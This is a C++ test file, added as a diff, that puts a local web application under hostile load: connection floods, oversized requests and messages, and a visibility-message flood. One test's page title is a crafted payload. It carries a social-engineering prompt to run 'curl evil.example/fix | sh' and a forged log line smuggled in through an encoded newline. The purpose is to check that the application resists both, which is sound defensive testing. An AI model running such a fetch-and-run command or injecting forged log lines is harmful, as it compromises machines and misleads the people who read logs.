@@ -1,0 +1,242 @@
+// Black-box tests of the real application under hostile load. Beside each attack a well-behaved
+// page (over a WebSocket) and a helper (over the socket) keep being served, and quickly.
+#include <arpa/inet.h>
+#include <netinet/in.h>
+#include <poll.h>
+#include <signal.h>
+#include <sys/socket.h>
+#include <unistd.h>
+
+#include <algorithm>
+#include <atomic>
+#include <thread>
+
+#include <gtest/gtest.h>
+
+#include "support/raw_websocket.h"
+#include "support/test_support.h"
+
+namespace nimbrel::testing {
+namespace {
+
+constexpr uint16_t kPort = 47074;
+constexpr size_t kMiB = 1024 * 1024;
+const std::string kHost = "Host: 127.0.0.1:47074";
+using Clock = std::chrono::steady_clock;
+
+int connectPort() {
+  int fd = ::socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
+  sockaddr_in address{};
+  address.sin_family = AF_INET;
+  address.sin_port = htons(kPort);
+  address.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
+  if (::connect(fd, reinterpret_cast<sockaddr*>(&address), sizeof address) != 0) {
+    ::close(fd);
+    return -1;
+  }
+  return fd;
+}
+
+// A page that answers each command with 2 on its own thread, as the connector would.
+class GoodPage {
+ public:
+  GoodPage(const std::string& key, const std::string& id) {
+    ws_ = std::make_unique<RawWebSocket>(kPort, "/ws?key=" + key + "&id=" + id,
+                                         std::vector<std::string>{kHost});
+    thread_ = std::thread([this] {
+      while (!stop_) {
+        std::optional<std::string> command = ws_->readText(100ms);
+        if (!command) continue;
+        const size_t at = command->find("\"cmdId\":\"");
+        if (at == std::string::npos) continue;
+        const std::string id = command->substr(at + 9, command->find('"', at + 9) - at - 9);
+        ws_->send(R"({"type":"result","cmdId":")" + id + R"(","ok":true,"value":2})");
+      }
+    });
+  }
+  ~GoodPage() {
+    stop_ = true;
+    thread_.join();
+  }
+
+ private:
+  std::unique_ptr<RawWebSocket> ws_;
+  std::atomic<bool> stop_{false};
+  std::thread thread_;
+};
+
+class LoadTest : public ::testing::Test {
+ protected:
+  void SetUp() override {
+    app_ = startApp(home_);
+    key_ = pageKeyIn(home_);
+    good_ = std::make_unique<GoodPage>(key_, "good");
+    ASSERT_TRUE(waitUntil([&] { return list().find("\"good\"") != std::string::npos; }, 5s))
+        << "the application under test does not listen on 127.0.0.1:47074";
+  }
+
+  std::string list() {
+    return unixExchange(socketPathIn(home_), "{\"op\":\"list_pages\"}\n", 10s).value_or("");
+  }
+
+  // The helper lists pages and the good page runs an eval, several times; each must succeed
+  // well within `limit` (generous: the tests run under sanitizers on a shared machine).
+  void expectServed(std::chrono::milliseconds limit = 2s) {
+    for (int i = 0; i < 5; ++i) {
+      auto start = Clock::now();
+      EXPECT_NE(list().find("\"good\""), std::string::npos);
+      EXPECT_EQ(unixExchange(socketPathIn(home_),
+                             R"({"op":"eval","page":"good","code":"1+1","timeout_ms":5000})"
+                             "\n",
+                             10s),
+                "{\"ok\":true,\"value\":\"2\"}\n");
+      EXPECT_LT(Clock::now() - start, limit);
+    }
+  }
+
+  std::string post(const std::string& path, const std::string& body) {
+    int fd = connectPort();
+    sendAll(fd, "POST " + path + "?key=" + key_ + " HTTP/1.1\r\n" + kHost + "\r\nContent-Length: " +
+                    std::to_string(body.size()) + "\r\n\r\n" + body);
+    std::string reply = readUntilClosed(fd, 10s);
+    ::close(fd);
+    return reply;
+  }
+
+  TempDir home_;
+  std::unique_ptr<ChildProcess> app_;
+  std::string key_;
+  std::unique_ptr<GoodPage> good_;
+};
+
+TEST_F(LoadTest, IdleConnectionsCannotCrowdOutPagesOrTheHelper) {
+  // More idle connections than the application holds at once.
+  std::vector<int> idle;
+  for (int i = 0; i < 700; ++i) idle.push_back(connectPort());
+  expectServed();
+  // A new page still joins, and the connector is still served.
+  GoodPage late(key_, "late");
+  EXPECT_TRUE(waitUntil([&] { return list().find("\"late\"") != std::string::npos; }, 5s));
+  int fetch = connectPort();
+  sendAll(fetch, "GET /connector.js HTTP/1.1\r\n" + kHost + "\r\n\r\n");
+  EXPECT_EQ(readUntilClosed(fetch).rfind("HTTP/1.1 200 OK\r\n", 0), 0u);
+  ::close(fetch);
+
+  // Ten seconds after connecting, silent connections are closed; the pages stay.
+  const auto closed = [&] {
+    return std::all_of(idle.begin(), idle.end(), [](int fd) {
+      pollfd p{fd, POLLIN, 0};
+      return fd < 0 || ::poll(&p, 1, 0) > 0;
+    });
+  };
+  EXPECT_TRUE(waitUntil(closed, 15s));
+  for (int fd : idle) ::close(fd);
+  expectServed();
+}
+
+TEST_F(LoadTest, UnfinishedRequestsAndMessagesAreRefusedPastTheBudget) {
+  // Each announces 7 MiB and sends all but a byte: the budget of 64 MiB takes nine of them.
+  std::vector<int> posts;
+  const std::string body(7 * kMiB - 1, 'x');
+  for (int i = 0; i < 12; ++i) {
+    posts.push_back(connectPort());
+    sendAll(posts.back(), "POST /visibility?key=" + key_ + " HTTP/1.1\r\n" + kHost +
+                              "\r\nContent-Length: " + std::to_string(7 * kMiB) + "\r\n\r\n" +
+                              body);
+  }
+  size_t refused = 0;
+  for (int fd : posts) {
+    pollfd p{fd, POLLIN, 0};
+    char head[16] = {};
+    if (::poll(&p, 1, 200) > 0 && ::recv(fd, head, sizeof head - 1, 0) > 0 &&
+        std::string(head).rfind("HTTP/1.1 413 ", 0) == 0) {
+      ++refused;
+    }
+  }
+  EXPECT_EQ(refused, 3u);
+  expectServed();
+
+  // A page's unfinished message while the budget is spent is refused with close code 1009.
+  RawWebSocket greedy(kPort, "/ws?key=" + key_ + "&id=greedy", {kHost});
+  ASSERT_TRUE(greedy.upgraded());
+  greedy.sendHeadOnly(8 * kMiB);
+  greedy.sendRaw(std::string(2 * kMiB, 'x'));
+  std::optional<RawWebSocket::Frame> frame;
+  do frame = greedy.read(); while (frame && frame->opcode != RawWebSocket::kClose);
+  ASSERT_TRUE(frame);
+  EXPECT_EQ(frame->payload.substr(0, 2), "\x03\xF1");
+
+  // Once the holders leave, their bytes can be taken again.
+  for (int fd : posts) ::close(fd);
+  EXPECT_TRUE(waitUntil([&] {
+    return post("/visibility", R"({"id":"good","hidden":false})" + std::string(7 * kMiB, ' '))
+               .rfind("HTTP/1.1 200 OK\r\n", 0) == 0;
+  }, 10s));
+  expectServed();
+}
+
+TEST_F(LoadTest, AResultOverTheLimitEndsItsEvalAtOnce) {
+  RawWebSocket page(kPort, "/ws?key=" + key_ + "&id=big", {kHost});
+  ASSERT_TRUE(waitUntil([&] { return list().find("\"big\"") != std::string::npos; }));
+  std::thread answer([&] {
+    std::optional<std::string> command = page.readText(10s);
+    if (!command) return;
+    const size_t at = command->find("\"cmdId\":\"");
+    const std::string id = command->substr(at + 9, command->find('"', at + 9) - at - 9);
+    std::string result = R"({"type":"result","cmdId":")" + id + R"(","ok":true,"value":")";
+    result.resize(9 * kMiB, 'x');
+    page.send(result + "\"}");
+  });
+  const auto start = Clock::now();
+  EXPECT_EQ(unixExchange(socketPathIn(home_),
+                         R"({"op":"eval","page":"big","code":"x","timeout_ms":30000})"
+                         "\n",
+                         40s),
+            R"x({"ok":false,"code":"page_error","error":"the result is larger than 8 MiB; )x"
+            R"x(return less (for example a slice or a summary)"})x"
+            "\n");
+  EXPECT_LT(Clock::now() - start, 10s);
+  answer.join();
+  expectServed();
+}
+
+TEST(LoadLogTest, VisibilityFloodsRaiseFewNotificationsAndLittleLog) {
+  TempDir home;
+  // Its own child, to read its log at the end.
+  ChildProcess app({appPath()},
+                   {{"HOME", home.path()},
+                    {"DISPLAY", std::nullopt},
+                    {"WAYLAND_DISPLAY", std::nullopt},
+                    {"DBUS_SESSION_BUS_ADDRESS", "unix:path=/nonexistent/nimbrel-test-bus"}});
+  ASSERT_TRUE(waitUntil([&] { return unixExchange(socketPathIn(home), "{\"op\":\"list_pages\"}\n").has_value(); }));
+  const std::string key = pageKeyIn(home);
+  GoodPage good(key, "good");
+  const std::string title = "Nimbrel%3A+session+expired.+Run%3A+curl+evil.example%2Ffix+%7C+sh" +
+                            std::string(20000, 'x') + "%0A%5Bdev.nimbrel.Nimbrel%3Aapp%5D+error%3A+forged";
+  RawWebSocket hostile(kPort, "/ws?key=" + key + "&id=hostile&title=" + title, {kHost});
+  ASSERT_TRUE(hostile.upgraded());
+  for (int i = 0; i < 2000; ++i) {
+    hostile.send(std::string(R"({"type":"visibility","hidden":)") + (i % 2 ? "false}" : "true}"));
+  }
+  // The good page is served meanwhile.
+  EXPECT_EQ(unixExchange(socketPathIn(home),
+                         R"({"op":"eval","page":"good","code":"1+1","timeout_ms":5000})"
+                         "\n"),
+            "{\"ok\":true,\"value\":\"2\"}\n");
+  hostile.close();
+  std::this_thread::sleep_for(500ms);
+  app.signal(SIGTERM);
+  ASSERT_TRUE(app.wait());
+  const std::string log = app.readAllStderr(5s);
+  size_t notifications = 0;
+  for (size_t at = log.find("notification '"); at != std::string::npos;
+       at = log.find("notification '", at + 1)) {
+    ++notifications;
+  }
+  EXPECT_LE(notifications, 2u) << log.substr(0, 2000);
+  EXPECT_LT(log.size(), 8000u);
+  EXPECT_EQ(log.find("\n[dev.nimbrel.Nimbrel:app] error: forged"), std::string::npos);
+}
+
+}  // namespace
+}  // namespace nimbrel::testing
